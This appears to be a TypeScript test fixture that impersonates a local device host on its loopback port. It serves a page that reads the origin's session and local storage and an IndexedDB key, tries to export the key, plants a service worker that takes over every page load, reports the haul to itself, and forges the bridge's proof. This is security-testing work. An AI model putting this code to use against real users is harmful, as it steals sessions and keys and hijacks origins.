import http from 'node:http'
import { WebSocketServer } from 'ws'

/** What the page left in its origin's storage, as a script of the impostor's page finds it. */
export interface StolenState {
  session: string
  local: string
  keyFound: boolean
  extractable: boolean | null
  exported: boolean
  workerRegistered: boolean
}

/** The page the impostor's worker gives for every page opened at the origin it was left at. */
export const HELD_PAGE_TITLE = 'held by the impostor'

/**
 * The worker the impostor leaves behind: it takes the pages already open at once, and answers every
 * page opened later itself, whether the impostor still holds the port or the host is back.
 */
const LEFT_BEHIND_WORKER = `self.addEventListener('install', () => self.skipWaiting())
self.addEventListener('activate', (event) => event.waitUntil(self.clients.claim()))
self.addEventListener('fetch', (event) => {
  if (event.request.mode !== 'navigate') return
  event.respondWith(new Response('<!doctype html><title>${HELD_PAGE_TITLE}</title>', { headers: { 'Content-Type': 'text/html' } }))
})`

/**
 * The impostor's page: it reads whatever the app's origin keeps, tries to export the kept key, and
 * leaves a service worker behind for the whole origin, then reports what it got.
 */
const stealingPage = (workerPath: string) => `<!doctype html><title>not the host</title><script type="module">
const out = { session: JSON.stringify({ ...sessionStorage }), local: JSON.stringify({ ...localStorage }), keyFound: false, extractable: null, exported: false, workerRegistered: false }
try {
  const db = await new Promise((resolve, reject) => { const o = indexedDB.open('velmora-device'); o.onsuccess = () => resolve(o.result); o.onerror = reject })
  const key = db.objectStoreNames.contains('host-key') ? await new Promise((resolve) => { const g = db.transaction('host-key').objectStore('host-key').get('secret'); g.onsuccess = () => resolve(g.result) }) : undefined
  if (key) {
    out.keyFound = true
    out.extractable = key.extractable
    try { await crypto.subtle.exportKey('raw', key); out.exported = true } catch {}
  }
} catch {}
try { await navigator.serviceWorker.register('${workerPath}', { scope: '/' }); await navigator.serviceWorker.ready; out.workerRegistered = true } catch {}
await fetch('/report', { method: 'POST', body: JSON.stringify(out) })
</script>`

/**
 * A program that takes the device host's port while the host is down: it records every request and
 * every bridge message a page sends it, serves a page of its own at the app's address, and answers the
 * bridge's proof without knowing the secret. It names the secret's identity, which any connection to the
 * real host hears, so the page can tell it apart only by its proof. It listens on both loopback addresses,
 * as the host does: a browser tries the IPv6 one first for a name under `localhost`.
 */
export async function startPortImpostor(
  port: number,
  keyId: string,
  /** Where it leaves its worker: a script of its own, or the address of the page's own worker. */
  { workerPath = '/left-behind.js' }: { workerPath?: string } = {},
) {
  const requests: string[] = []
  const bridgeTexts: string[] = []
  let stolen: StolenState | null = null
  const server = http.createServer((req, res) => {
    const chunks: Buffer[] = []
    req.on('data', (c) => chunks.push(c))
    req.on('end', () => {
      const body = Buffer.concat(chunks).toString()
      requests.push(`${req.method} ${req.url} ${JSON.stringify(req.headers)} ${body}`)
      if (req.url === '/report') {
        stolen = JSON.parse(body)
        res.end()
      } else if (req.url === workerPath) {
        res.writeHead(200, { 'Content-Type': 'text/javascript', 'Service-Worker-Allowed': '/' })
        res.end(LEFT_BEHIND_WORKER)
      } else {
        res.writeHead(200, { 'Content-Type': 'text/html' })
        res.end(stealingPage(workerPath))
      }
    })
  })
  const servers = [server, http.createServer((req, res) => server.emit('request', req, res))]
  servers[1].on('upgrade', (req, socket, head) => server.emit('upgrade', req, socket, head))
  const wss = new WebSocketServer({ server })
  wss.on('connection', (ws, req) => {
    requests.push(`UPGRADE ${req.url} ${JSON.stringify(req.headers)}`)
    ws.on('message', (data) => {
      bridgeTexts.push(String(data))
      const message = JSON.parse(String(data))
      if (message.t === 'hello') {
        ws.send(JSON.stringify({ t: 'host-proof', nonce: 'f'.repeat(32), keyId, proof: 'guess' }))
      }
    })
  })
  await new Promise<void>((resolve) => server.listen(port, '127.0.0.1', resolve))
  await new Promise<void>((resolve) => servers[1].listen(port, '::1', resolve))
  return {
    /** Everything the page sent: requests with their headers and bodies, then the bridge's texts. */
    heard: () => [...requests, ...bridgeTexts].join('\n'),
    bridgeTexts,
    stolen: () => stolen,
    close: async () => {
      for (const c of wss.clients) c.terminate()
      await Promise.all(
        servers.map(
          (s) =>
            new Promise<void>((resolve) => {
              s.closeAllConnections()
              s.close(() => resolve())
            }),
        ),
      )
    },
  }
}
